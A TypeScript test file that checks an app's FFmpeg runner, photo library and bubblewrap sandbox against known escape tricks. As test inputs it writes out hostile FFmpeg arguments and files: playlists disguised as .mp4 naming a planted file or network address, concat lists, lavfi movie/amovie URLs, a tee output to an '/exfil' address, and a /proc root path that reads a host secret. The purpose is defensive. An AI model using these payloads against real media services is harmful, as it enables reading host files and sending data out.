// The attacks that once made FFmpeg read host files and reach the network through the device host,
// each tried against the runner, the photo library and, with the argument checks out of the way,
// against the sandbox alone.
import { execFile } from 'node:child_process';
import { mkdir, mkdtemp, readdir, readFile, realpath, rm, writeFile } from 'node:fs/promises';
import { createServer, type Server } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { promisify } from 'node:util';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { HostHttpError } from '../http/HostHttpError';
import { makeVideo } from '../mediaLibrary/generateMedia';
import { MediaLibraryIndex } from '../mediaLibrary/MediaLibraryIndex';
import { VirtualRoots } from '../paths/VirtualRoots';
import { Sandbox, sharedSandbox } from '../sandbox/Sandbox';
import { FFmpegRunner } from './FFmpegRunner';

const run = promisify(execFile);
const media = '/storage/emulated/0';
const cache = '/data/user/0/com.quorvalen.kinevo/cache';
let dataDir: string;
let stateDir: string;
let roots: VirtualRoots;
let runner: FFmpegRunner;
let sandbox: Sandbox;
let listener: Server;
let port: number;
/**
 * Counts every connection the listener has accepted since the file began. It is never set back to
 * zero, so one connection made by an earlier test also fails the checks of the later ones.
 */
let connections = 0;
const secret = 'the host secret 7f3a';

beforeAll(async () => {
  // The temporary folder may itself lie behind a link, so its real path is taken first and the
  // planted paths and the roots all start from the same spelling.
  dataDir = await realpath(await mkdtemp(join(tmpdir(), 'kinevo-confinement-')));
  roots = await VirtualRoots.create(dataDir, 'com.quorvalen.kinevo');
  // Files planted beside the roots, in the host's own state folder.
  stateDir = join(dataDir, 'host');
  await mkdir(stateDir);
  await writeFile(join(stateDir, 'secret.txt'), secret);
  // Makes a valid segment of 20 frames (2 seconds at 10 a second). A playlist or list naming it
  // would therefore play if FFmpeg could open it, and a failure can't be put down to broken media.
  await run('ffmpeg', ['-v', 'error', '-y', '-f', 'lavfi', '-i', 'testsrc=size=64x48:rate=10:duration=2', '-c:v', 'libx264', '-preset', 'ultrafast', '-f', 'mpegts', join(stateDir, 'planted.ts')]);
  // Counts a caller and hangs up without an answer: reaching the port is already what the tests
  // look for.
  listener = createServer((socket) => {
    connections++;
    socket.destroy();
  });
  // Port 0 lets the system choose a free port. It must be known before the playlist with the
  // network address is written below.
  await new Promise<void>((listening) => listener.listen(0, '127.0.0.1', listening));
  port = (listener.address() as { port: number }).port;

  const gallery = join(roots.root('media').real, 'DCIM');
  await makeVideo(join(gallery, 'clip.mp4'), 1);
  // Builds a finished HLS playlist with one segment. It is saved under an .mp4 name, so only its
  // content tells that it is no video.
  const playlist = (segment: string) => `#EXTM3U\n#EXT-X-VERSION:3\n#EXT-X-TARGETDURATION:2\n#EXTINF:2.0,\n${segment}\n#EXT-X-ENDLIST\n`;
  await writeFile(join(gallery, 'holiday.mp4'), playlist(join(stateDir, 'planted.ts')));
  await writeFile(join(gallery, 'remote.mp4'), playlist(`http://127.0.0.1:${port}/segment.ts`));
  // Lies in the temporary folder for the whole file, where one test expects it to be the only
  // entry.
  await writeFile(join(roots.root('temporary').real, 'list.txt'), `file '${join(stateDir, 'planted.ts')}'\n`);

  runner = new FFmpegRunner({ roots, stateDir });
  sandbox = await sharedSandbox();
});

afterAll(async () => {
  // Ends running commands before their folder is deleted. The listener then closes without waiting
  // long, since it destroys each socket as it accepts it.
  await runner.cancelAll();
  await new Promise((closed) => listener.close(closed));
  await rm(dataDir, { recursive: true, force: true });
});

/**
 * Waits for the exit code of an accepted command and gathers its log lines. A command refused at
 * the start rejects here, before there is any code to return.
 */
async function runnerRun(commandLine: string): Promise<{ rc: number; logs: string[] }> {
  const logs: string[] = [];
  const started = await runner.start(commandLine, (line) => logs.push(line));
  return { rc: await started.finished, logs };
}

/** Every file under the device's folders, read whole: none may hold what was planted outside them. */
async function deviceFileContents(): Promise<Buffer[]> {
  const contents: Buffer[] = [];
  for (const root of roots.list) {
    // Entries from nested folders come in the same listing, so each is joined to its own
    // parentPath rather than to the root. Links don't count as files here and are not followed.
    for (const entry of await readdir(root.real, { recursive: true, withFileTypes: true })) {
      if (entry.isFile()) contents.push(await readFile(join(entry.parentPath, entry.name)));
    }
  }
  return contents;
}

describe('the runner', () => {
  it.each([
    ['a gallery file that is a playlist of a planted file', `-y -i ${media}/DCIM/holiday.mp4 -c copy ${cache}/holiday.ts`],
    ['a gallery file that is a playlist of a network address', `-y -i ${media}/DCIM/remote.mp4 -c copy ${cache}/remote.ts`],
  ])('ends %s with a clear error and no output', async (_case, commandLine) => {
    // The command line itself is in order, so the start succeeds and it is FFmpeg that stops, once
    // it recognises the file as a format its input may not use.
    const { rc, logs } = await runnerRun(commandLine);
    expect(rc).not.toBe(0);
    expect(logs.join('\n')).toMatch(/not on whitelist/);
    // An exact comparison, so even an empty output file left behind by the failed run would show.
    expect(await readdir(roots.root('temporary').real)).toEqual(['list.txt']);
  });

  it.each([
    ['a concat list that may name any file', `-f concat -safe false -i ${cache}/list.txt ${cache}/o.ts`],
    // Only a join list of files beside it runs (see joinLists.test.ts).
    ['a concat list of a planted file', `-y -f concat -i ${cache}/list.txt -c copy ${cache}/listed.ts`],
    ['a lavfi sound from a network address', `-f lavfi -i amovie=http\\\\:127.0.0.1\\\\:${port}/probe ${cache}/o.wav`],
    ['a lavfi picture from a TCP socket', `-f lavfi -i "movie='tcp\\://127.0.0.1\\:${port}'" ${cache}/o.mp4`],
    ['a tee output to a network address', `-i ${media}/DCIM/clip.mp4 -map 0:a -f tee [f=wav]http:127.0.0.1:${port}/exfil`],
    ['a direct read of the planted file', `-f data -i ${stateDir}/secret.txt -map 0 -c copy -f data ${cache}/o.bin`],
  ])('refuses %s before anything runs', async (_case, commandLine) => {
    // Turns the rejection into a value. If the command were accepted, the value would be the
    // started run and the type check below would fail.
    const refused = await runner.start(commandLine, () => {}).catch((error: unknown) => error);
    expect(refused).toBeInstanceOf(HostHttpError);
    expect((refused as HostHttpError).status).toBe(403);
    // A refused command must not stay listed as a run.
    expect(runner.listRunning()).toEqual([]);
  });
});

describe('the photo library', () => {
  it('neither indexes nor pictures a playlist, and reads nothing it names', async () => {
    const index = new MediaLibraryIndex({ roots, stateDir });
    const videos = await index.albums('video');
    // Three files named .mp4 lie in DCIM, but only clip.mp4 is a video, so both albums count 1.
    expect(videos.map((album) => [album.name, album.assetCount])).toEqual([
      ['Recent', 1],
      ['DCIM', 1],
    ]);
    for (const name of ['holiday.mp4', 'remote.mp4']) {
      // Asks for the frame by path, without going through the albums, so being left out of them is
      // not what stops it.
      await expect(index.videoFrame(`${media}/DCIM/${name}`, { width: 64, height: 0, quality: 80, timeMs: 0 })).rejects.toMatchObject({ status: 400, code: 'no-frame' });
    }
  });
});

describe('where no sandbox can start', () => {
  it('the photo library refuses with a clear error instead of finding nothing', async () => {
    // Opening with a bwrap path that doesn't exist still resolves; the refusal comes only when the
    // library needs the sandbox. An empty list would look like a gallery without videos.
    const index = new MediaLibraryIndex({ roots, stateDir, sandbox: await Sandbox.open({ env: {}, bwrapPath: '/nonexistent/bwrap' }) });
    await expect(index.albums('video')).rejects.toMatchObject({ status: 503, code: 'sandbox-unavailable' });
  });
});

describe('the sandbox, with the argument checks out of the way', () => {
  // FFmpeg run as the runner runs it, with the same folders, but none of the runner's checks or limits.
  const confinedFFmpeg = async (args: string[]) => {
    const command = await sandbox.command('ffmpeg', ['-v', 'error', '-nostdin', '-y', ...args], {
      readOnly: roots.list.map((root) => root.real),
      readWrite: [roots.root('temporary').real],
      cwd: roots.root('temporary').real,
    });
    // Output is kept as raw bytes because it may be media. More than 64 MiB would make execFile
    // end the process and report a failure.
    return run(command.file, command.args, { env: command.env, encoding: 'buffer', maxBuffer: 64 * 1024 * 1024 }).then(
      ({ stdout }) => ({ ok: true, stdout, stderr: '' }),
      (error: { stdout: Buffer; stderr: Buffer }) => ({ ok: false, stdout: error.stdout, stderr: error.stderr.toString() }),
    );
  };
  // These arguments go to FFmpeg directly, so the device paths must be mapped to real ones here.
  const real = (path: string) => roots.map(path).real;

  // Each case is a function because the table is built while the tests are collected, before
  // beforeAll has set the roots, the port and the state folder.
  it.each([
    ['the playlist of a planted file', () => ['-i', real(`${media}/DCIM/holiday.mp4`), '-c', 'copy', '-f', 'mpegts', 'pipe:1']],
    ['the playlist of a network address', () => ['-i', real(`${media}/DCIM/remote.mp4`), '-c', 'copy', '-f', 'mpegts', 'pipe:1']],
    ['a concat list of a planted file', () => ['-f', 'concat', '-safe', '0', '-i', real(`${cache}/list.txt`), '-c', 'copy', '-f', 'mpegts', 'pipe:1']],
    // Escaped twice, or quoted, a filter's file name keeps its colons and FFmpeg opens it as a URL.
    ['a lavfi sound from a network address', () => ['-f', 'lavfi', '-i', `amovie=http\\\\:127.0.0.1\\\\:${port}/probe`, '-f', 'wav', 'pipe:1']],
    ['a lavfi picture from a TCP socket', () => ['-f', 'lavfi', '-i', `movie='tcp\\://127.0.0.1\\:${port}'`, '-f', 'nut', 'pipe:1']],
    ['a tee output to a network address', () => ['-i', real(`${media}/DCIM/clip.mp4`), '-map', '0:a', '-c:a', 'pcm_s16le', '-f', 'tee', `[f=wav]http://127.0.0.1:${port}/exfil`]],
    ['a direct read of the planted file', () => ['-f', 'data', '-i', join(stateDir, 'secret.txt'), '-map', '0', '-c', 'copy', '-f', 'data', 'pipe:1']],
    ['a read of the host through /proc', () => ['-f', 'data', '-i', `/proc/${process.pid}/root${join(stateDir, 'secret.txt')}`, '-map', '0', '-c', 'copy', '-f', 'data', 'pipe:1']],
  ])('lets %s read nothing outside the folders and reach no listener', async (_case, args) => {
    const outcome = await confinedFFmpeg(args());
    // The messages of FFmpeg are passed along so that a failing check shows them.
    expect(outcome.ok, outcome.stderr).toBe(false);
    // Most cases write to pipe:1, so bytes read from a planted file would arrive here.
    expect(outcome.stdout.length).toBe(0);
    expect(outcome.stderr).toMatch(/No such file or directory|Connection refused|Network is unreachable|Invalid argument|Error when loading/);
    expect(connections).toBe(0);
    // Looks for the secret's bytes in every device file too, in case a run stored them in a folder
    // instead of piping them out.
    expect((await deviceFileContents()).some((bytes) => bytes.includes(secret))).toBe(false);
  });

  // The counterpart to the cases above: they would also fail in a sandbox where FFmpeg can't run
  // at all.
  it('still lets an ordinary run read the gallery and write the temporary folder', async () => {
    const outcome = await confinedFFmpeg(['-i', real(`${media}/DCIM/clip.mp4`), '-t', '0.5', join(roots.root('temporary').real, 'cut.mp4')]);
    expect(outcome.ok, outcome.stderr).toBe(true);
    // Leaves the temporary folder with list.txt alone, as the runner's test expects it.
    await rm(join(roots.root('temporary').real, 'cut.mp4'));
  });
});
